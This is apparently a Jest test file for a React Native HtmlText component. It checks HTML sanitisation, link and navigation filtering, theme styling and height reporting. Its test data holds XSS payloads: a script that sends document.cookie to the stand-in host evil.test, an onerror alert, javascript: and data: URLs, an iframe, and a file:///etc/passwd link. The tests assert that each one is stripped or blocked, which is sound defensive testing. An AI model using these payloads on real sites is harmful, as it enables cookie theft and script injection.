import { act, fireEvent, screen } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';

import { renderWithProviders } from '../../test/render';
import { darkColors } from '../styles';
import { HtmlText } from './HtmlText';

const Linking = jest.requireMock('expo-linking') as { openURL: jest.Mock };

const page = () => screen.getByTestId('web-view').props.source.html as string;
const post = (message: unknown) =>
  act(() => {
    fireEvent(screen.getByTestId('web-view'), 'message', {
      nativeEvent: { data: JSON.stringify(message), url: 'about:blank' },
    });
  });
const height = () => StyleSheet.flatten(screen.getByTestId('web-view').props.style).height;

beforeEach(() => {
  jest.clearAllMocks();
});

describe('HtmlText', () => {
  test.each([
    [
      'a script',
      '<p>Due Friday</p><script>fetch("https://evil.test/?c=" + document.cookie)</script>',
      /<script|evil/,
    ],
    [
      'an onerror handler',
      '<p>Due Friday</p><img src="https://img.test/x.png" onerror="alert(1)">',
      /onerror|alert/,
    ],
    ['a javascript: link', '<p>Due Friday</p><a href="javascript:alert(1)">open</a>', /javascript|alert/],
    ['a frame', '<p>Due Friday</p><iframe src="https://evil.test/"></iframe>', /iframe|evil/],
  ])('draws a fragment with %s without it', (_name, fragment, hostile) => {
    renderWithProviders(<HtmlText html={fragment} />);
    expect(page()).toContain('<p>Due Friday</p>');
    expect(page()).not.toMatch(hostile);
  });

  test('fixes the font over the fragment and takes the text colour of the theme', () => {
    renderWithProviders(<HtmlText html={'<p style="font-size: 30px">Big</p>'} defaultFontSize={13} />, {
      colorScheme: 'dark',
    });
    expect(page()).toContain('font-size: 13pt !important');
    expect(page()).toContain('font-family: -apple-system !important');
    expect(page()).toContain(`color: ${darkColors.text}`);
    expect(page()).toContain('<div id="__contentDiv" style="position: absolute; top: 0; left: 0;">');
  });

  test('takes no room until the page reports its height, then follows each report', () => {
    renderWithProviders(<HtmlText html="<p>Hello</p>" />);
    expect(height()).toBe(0);
    post({ action: 'setHeight', height: 812.4 });
    expect(height()).toBe(813);
    post({ action: 'setHeight', height: 0 });
    expect(height()).toBe(0);
    post({ action: 'setHeight', height: 'tall' });
    expect(height()).toBe(0);
  });

  test.each([
    ['https://velmirra.test/help', true],
    ['http://school.test/page', true],
    ['mailto:teacher@school.test', true],
    ['javascript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['tel:5551234', false],
    ['velmirra://open', false],
  ])('a tapped link to %s opens with the system: %s', (url, opens) => {
    renderWithProviders(<HtmlText html='<a href="https://x.test">x</a>' />);
    post({ action: 'openurl', url });
    if (opens) expect(Linking.openURL).toHaveBeenCalledWith(url);
    else expect(Linking.openURL).not.toHaveBeenCalled();
  });

  test.each([
    ['its own page', 'about:blank', true, true, false],
    ['its own page given as text', 'about:srcdoc', true, true, false],
    ['a web page', 'https://velmirra.test/a', true, false, true],
    ['a data address', 'data:text/html,<script>alert(1)</script>', true, false, false],
    ['a data address in a frame', 'data:text/html,<p>x</p>', false, false, false],
    ['a web page in a frame', 'https://velmirra.test/a', false, false, false],
  ])('a navigation to %s', (_name, url, isTopFrame, stays, opensOutside) => {
    renderWithProviders(<HtmlText html="<p>x</p>" />);
    const decide = screen.getByTestId('web-view').props.onShouldStartLoadWithRequest;
    expect(decide({ url, isTopFrame })).toBe(stays);
    expect(Linking.openURL).toHaveBeenCalledTimes(opensOutside ? 1 : 0);
  });

  test('closes what the fragment left open and drops stray closing tags before placing it', () => {
    renderWithProviders(<HtmlText html="<p>one</p></div></div><p>two <b>bold" />);
    expect(page()).toContain(
      '<div id="__contentDiv" style="position: absolute; top: 0; left: 0;"><p>one</p><p>two <b>bold</b></p></div>',
    );
  });
});
